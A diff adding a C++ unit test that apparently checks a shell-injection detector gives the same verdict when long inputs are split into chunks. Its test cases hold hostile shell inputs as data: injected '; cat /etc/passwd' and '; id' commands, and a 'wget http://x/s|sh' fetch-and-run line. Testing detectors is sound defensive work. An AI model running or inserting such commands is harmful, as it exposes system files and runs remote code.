@@ -466,6 +466,38 @@ TEST_F(Bash, RandomValuesGiveTheSameAnswersAtAnySplit)
 
 namespace {
 
+/* Runs of word, quoted, comment and word-context bytes that cross chunk
+ * ends, also at and past the 1024-byte limit of a word: cut every n bytes
+ * and once at each byte around the limit, every value answers as whole. */
+TEST_F(Bash, LongRunsAcrossChunksAnswerAsWhole)
+{
+    const std::string w1023(1023, 'w'), w1025(1025, 'w');
+    const struct {
+        std::string in;
+        int rce, word;
+    } cases[] = {
+        {"cat " + w1023 + " /etc/passwd", 1, 0},               // a word that just fits
+        {"cat " + w1025 + "; cat /etc/passwd", 0, 0},          // one byte too long
+        {"echo '" + w1023 + "'; id", 1, 0},                    // single quotes
+        {"echo \"" + w1025 + "\"; id", 0, 0},                  // double quotes, too long
+        {"echo x\"" + w1023.substr(0, 500) + "\"" + w1023.substr(0, 524) + " ; id", 0, 0},  // joined
+        {"ls # " + std::string(3000, 'c') + "\n;cat /etc/passwd", 1, 0},  // a comment
+        {std::string(1500, 'q') + "'; cat /etc/passwd; '", 0, 0},        // before the first quote
+        {w1023.substr(0, 1020) + "\"; wget http://x/s|sh; \"", 0, 1},
+        {"$" + std::string(1200, 'n') + "; id", 0, 0},           // a variable name
+    };
+    for (const auto &[in, rce, word] : cases) {
+        const Verdict whole = run(cut(in, {}));
+        EXPECT_EQ(rce, whole.rce) << in.substr(0, 16);
+        EXPECT_EQ(word, whole.word) << in.substr(0, 16);
+        for (const auto &c : vexa_test::long_cuttings(in.size())) {
+            const std::vector<Chunk> chunks = cut(in, c);
+            ASSERT_EQ(whole, run(chunks)) << in.substr(0, 16) << "... in " << chunks.size() << " chunks, first cut "
+                                          << c.front();
+        }
+    }
+}
+
 /* One context started, fed and stopped value after value (as a flow keeps
  * its contexts) answers every value as a fresh context does: nothing of an
  * earlier value (word or variable name bytes, variables, a word cut short
